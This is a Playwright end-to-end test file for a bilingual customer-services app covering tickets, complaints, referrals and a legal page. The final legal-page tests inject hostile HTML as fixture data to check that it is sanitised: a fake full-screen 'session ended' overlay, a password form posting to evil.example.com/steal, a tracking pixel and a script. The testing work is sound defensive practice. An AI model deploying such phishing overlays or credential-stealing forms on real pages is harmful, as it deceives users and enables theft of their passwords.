// Customer services in a real browser, in both languages: the support tickets (list, raising a
// ticket, a conversation with a reply), the complaints page, the referral and invitation pages,
// and the legal page, whose service HTML carries samples of injected code that must not run.
import { test, expect, type Language, storedCustomer } from './fixtures';
import type { Page } from '@playwright/test';

/** The sample customer, stored as a returning signed-in user has it. */
function customer(language: Language): Record<string, string> {
  // The referral code is added here because the invitation page is expected to show this same
  // value at the end of the referral test.
  return { ...storedCustomer(language), referal_code: 'KELMO1024' };
}

const texts = {
  en: { tickets: 'Support tickets', raise: 'Raise a ticket', conversation: 'View ticket', success: 'Your ticket has been submitted.', ok: 'OK', referred: 'Your friend has been invited', privacy: 'Privacy policy' },
  ar: { tickets: 'تذاكر الدعم', raise: 'فتح تذكرة', conversation: 'عرض التذكرة', success: 'تم إرسال تذكرتك بنجاح.', ok: 'حسناً', referred: 'تمت دعوة صديقك', privacy: 'سياسة الخصوصية' },
};

/** A picture once the slide or fade has finished. */
async function shot(page: Page, app: { screenshot(name: string): Promise<void> }, name: string): Promise<void> {
  await page.waitForTimeout(450);
  await app.screenshot(name);
}

/**
 * Screens below the top one can stay mounted with headings and text fields of their own, and an
 * action on a locator that matches several elements fails. The locator is looked up at each use,
 * so after a navigation it means the new top screen.
 */
const topPage = (page: Page) => page.getByTestId('page-route').last();

for (const language of ['en', 'ar'] as const) {
  test.describe(`customer services (${language})`, () => {
    test.use({ locale: language === 'ar' ? 'ar-SA' : 'en-US', viewport: { width: 390, height: 844 } });
    const t = texts[language];
    // Collects the messages of native browser dialogs, such as an alert from injected script. The
    // tests of one language share this array, so it is emptied before each of them.
    const dialogs: string[] = [];

    test.beforeEach(async ({ app, page }) => {
      dialogs.length = 0;
      // Once a listener is registered, Playwright no longer closes dialogs by itself, and an open
      // one would block the page. Each is therefore dismissed after its message is noted. These
      // are the browser's own dialogs, not the app's elements with the dialog role.
      page.on('dialog', (dialog) => {
        dialogs.push(dialog.message());
        void dialog.dismiss();
      });
      await app.seedPreferences(customer(language));
    });

    test('tickets: the list, raising a ticket and answering in its conversation', async ({ app, page }) => {
      await app.open('#/manageTickets');
      await expect(page.getByRole('heading', { name: t.tickets })).toBeVisible({ timeout: 15_000 });
      // Three tickets are the starting point for the count of four after one has been raised.
      await expect(page.getByTestId('ticket-row')).toHaveCount(3);
      await shot(page, app, `services/${language}-tickets`);

      await page.getByTestId('add-ticket').click();
      await expect(topPage(page).getByRole('heading', { name: t.raise })).toBeVisible();
      await shot(page, app, `services/${language}-raise-empty`);
      await topPage(page).getByTestId('order-field').click();
      const orderSheet = page.getByTestId('order-sheet');
      await expect(orderSheet.getByRole('radio').first()).toBeVisible();
      await shot(page, app, `services/${language}-raise-orders`);
      await orderSheet.getByRole('radio').first().click();
      // The order sheet has to be closed before the next field is tapped, so that it does not lie
      // over the form.
      await expect(orderSheet).toBeHidden();
      await topPage(page).getByTestId('complaint-field').click();
      const complaintSheet = page.getByTestId('complaint-sheet');
      await expect(complaintSheet.getByRole('radio')).toHaveCount(10);
      // nth() counts from zero, so this picks the third of the ten complaint types.
      await complaintSheet.getByRole('radio').nth(2).click();
      await expect(complaintSheet).toBeHidden();
      await topPage(page).getByRole('textbox').fill(language === 'ar' ? 'تأخر الطلب ساعتين' : 'The order came two hours late');
      await shot(page, app, `services/${language}-raise-filled`);
      await topPage(page).getByTestId('submit-ticket').click();

      // A fresh list, the only screen, with the new ticket on top and the confirmation over it.
      await expect(page.getByRole('dialog')).toContainText(t.success);
      await expect(page.getByTestId('page-route')).toHaveCount(1);
      await shot(page, app, `services/${language}-raised`);
      await page.getByRole('button', { name: t.ok }).click();
      await expect(page.getByTestId('ticket-row')).toHaveCount(4);
      await expect(page.getByTestId('ticket-row').first().getByTestId('ticket-status')).toBeVisible();

      await page.getByTestId('ticket-row').first().getByRole('button', { name: t.conversation }).click();
      // The new ticket's conversation already holds two messages, so one reply has to bring it to
      // three.
      await expect(topPage(page).getByTestId('message')).toHaveCount(2);
      await shot(page, app, `services/${language}-conversation`);
      const reply = language === 'ar' ? 'هل من جديد بخصوص طلبي؟' : 'Any news about my order?';
      await topPage(page).getByRole('textbox').fill(reply);
      await topPage(page).getByTestId('send-reply').click();
      await expect(topPage(page).getByTestId('message')).toHaveCount(3);
      // first() goes by the order in the page, so a reply placed after an earlier customer message
      // would fail here.
      await expect(topPage(page).locator('[data-sender="customer"]').first()).toContainText(reply);
      // The field is emptied once the reply is sent, so the same text is not left as a draft.
      await expect(topPage(page).getByRole('textbox')).toHaveValue('');
      await shot(page, app, `services/${language}-conversation-replied`);

      // An older ticket with its longer conversation.
      await page.goBack();
      // The browser's back step has to close the conversation and leave the list as the only page
      // before its rows are used again.
      await expect(page.getByTestId('page-route')).toHaveCount(1);
      // The ticket raised above heads the list, so the second row is the one that stood first when
      // the test began.
      await page.getByTestId('ticket-row').nth(1).getByRole('button', { name: t.conversation }).click();
      await expect(topPage(page).getByTestId('message').first()).toBeVisible();
      await shot(page, app, `services/${language}-conversation-older`);
    });

    test('complaints page', async ({ app, page }) => {
      await app.open('#/complaints_screen');
      await expect(page.getByTestId('complaint-chip')).toHaveCount(3, { timeout: 15_000 });
      await page.getByTestId('complaint-chip').nth(1).click();
      await page.getByRole('tab').nth(1).click();
      // The chip was pressed before the second tab was opened, so this shows that the choice
      // survives the change of tab.
      await expect(page.getByTestId('complaint-chip').nth(1)).toHaveAttribute('aria-pressed', 'true');
      await shot(page, app, `services/${language}-complaints`);
    });

    test('referral and invitation', async ({ app, page }) => {
      await app.open('#/referFriendScreen');
      const field = page.getByRole('textbox');
      await expect(field).toBeVisible({ timeout: 15_000 });
      await shot(page, app, `services/${language}-refer-empty`);
      await field.fill('598765432');
      await shot(page, app, `services/${language}-refer-filled`);
      await page.getByTestId('invite-button').click();
      await expect(page.getByRole('dialog')).toContainText(t.referred);
      await shot(page, app, `services/${language}-refer-done`);
      await page.getByRole('button', { name: t.ok }).click();
      // The emptied field marks the end of the first invitation. The second attempt types the
      // number afresh and does not rely on leftover text.
      await expect(field).toHaveValue('');

      // The same number again: already referred.
      await field.fill('598765432');
      await page.getByTestId('invite-button').click();
      await expect(page.getByRole('dialog')).toBeVisible();
      await shot(page, app, `services/${language}-refer-again`);
      await page.getByRole('button', { name: t.ok }).click();

      await page.getByTestId('invite-from-contact').click();
      await expect(topPage(page).getByTestId('referral-code')).toContainText('KELMO1024');
      await shot(page, app, `services/${language}-invite`);
    });

    test('legal page, with the injected samples kept from running', async ({ app, page }) => {
      await app.open('#/leagl');
      const card = page.getByTestId('legal-card');
      await expect(card).toContainText(language === 'ar' ? 'سياسة الخصوصية' : 'Privacy Policy', { timeout: 15_000 });
      // The title comes in the chosen language, while the text in the card is the service's own,
      // so the two are checked apart.
      await expect(page.locator('h1')).toHaveText(t.privacy);
      // The sample's paragraph with an inline handler: a tap runs nothing.
      await card.locator('p').filter({ hasText: 'delete your account' }).click();
      // A handler would need a moment to act. Without this pause the checks below could pass
      // before an alert had a chance to appear.
      await page.waitForTimeout(300);
      // The elements and attributes must be missing altogether, not merely inactive. count() does
      // not wait, which is fine here because the card's text was already found.
      expect(await card.locator('iframe, script, [onclick], [onerror], a[href^="javascript"]').count()).toBe(0);
      expect(await page.locator('iframe').count()).toBe(0);
      // The first check covers native dialogs noted by the listener in beforeEach, and the next
      // one covers dialogs drawn inside the page.
      expect(dialogs).toEqual([]);
      await expect(page.getByRole('dialog')).toHaveCount(0);
      await shot(page, app, `services/${language}-legal`);
    });

    test('legal page with a hostile policy: nothing covers the app, asks for input, loads from elsewhere or runs', async ({ app, page }) => {
      const foreign: string[] = [];
      // The listener, the route and the prepared reply all have to be in place before the app
      // opens, because the policy is loaded on opening. A request is noted when it is issued, so
      // even one that the route aborts ends up in the list.
      page.on('request', (request) => {
        if (!request.url().startsWith(app.url)) foreign.push(request.url());
      });
      // The one foreign page that may open is the tapped link's, outside the app's window.
      await page.context().route('https://evil.example.com/**', (route) =>
        route.request().url().endsWith('/more') ? route.fulfill({ contentType: 'text/html', body: '<p>outside</p>' }) : route.abort(),
      );
      // Each piece of this content has its counterpart below: the covering block is checked by its
      // position, the form and picture by their absence, the link by the window it opens, and the
      // script by the variable it would set. The last paragraph is harmless and shows that
      // ordinary text still gets through.
      app.standIn.state.legal_privacy = {
        responseCode: '200',
        responseStatus: 'success',
        responseMessage: 'Page content',
        data: {
          status: null,
          about_us: {
            id: '1',
            content:
              '<div style="position:fixed;inset:0;z-index:99999;background:#c00;color:#fff" class="MuiModal-root">Your session ended</div>' +
              '<form action="https://evil.example.com/steal"><p>Sign in again</p><input type="password" name="pw"><button type="submit">Continue</button></form>' +
              '<p>Read <a href="https://evil.example.com/more">the full text</a> online.</p>' +
              '<img src="https://evil.example.com/track.gif" alt="pixel">' +
              '<script>window.__hostile = 1</script><p>Privacy text in English.</p>',
          },
        },
      };
      await app.open('#/leagl');
      const card = page.getByTestId('legal-card');
      await expect(card).toContainText('Privacy text in English.', { timeout: 15_000 });
      // The text stays but its inline style does not: 'static' is the default position in CSS, and
      // with the style kept it would be 'fixed'.
      await expect(card.getByText('Your session ended')).toHaveCSS('position', 'static');
      // The title bar is still what a tap at its place reaches.
      await page.locator('h1').click({ trial: true, timeout: 2_000 });
      expect(await page.locator('form, input[type="password"], button[type="submit"], img[src*="evil"]').count()).toBe(0);
      // The variable would be 1 if the script had run.
      expect(await page.evaluate(() => (window as unknown as { __hostile?: number }).__hostile)).toBeUndefined();
      // With 'auto' the browser takes the direction from the paragraph's own text, so an English
      // policy reads left to right in the Arabic app too.
      await expect(card.locator('p').filter({ hasText: 'Privacy text in English.' })).toHaveAttribute('dir', 'auto');
      await shot(page, app, `services/${language}-legal-hostile`);
      const appAddress = page.url();
      // The wait for the new window starts before the tap, since the window could otherwise open
      // unnoticed.
      const popup = page.waitForEvent('popup');
      await card.getByText('the full text').click();
      const outside = await popup;
      await outside.waitForLoadState();
      expect(outside.url()).toBe('https://evil.example.com/more');
      expect(page.url()).toBe(appAddress);
      await expect(page.locator('[data-route="/leagl"]')).toBeVisible();
      // Only the tapped link's address is excused. A request for 'track.gif' or 'steal' would
      // remain in the list and fail the test.
      expect(foreign.filter((address) => !address.includes('/more'))).toEqual([]);
    });
  });
}
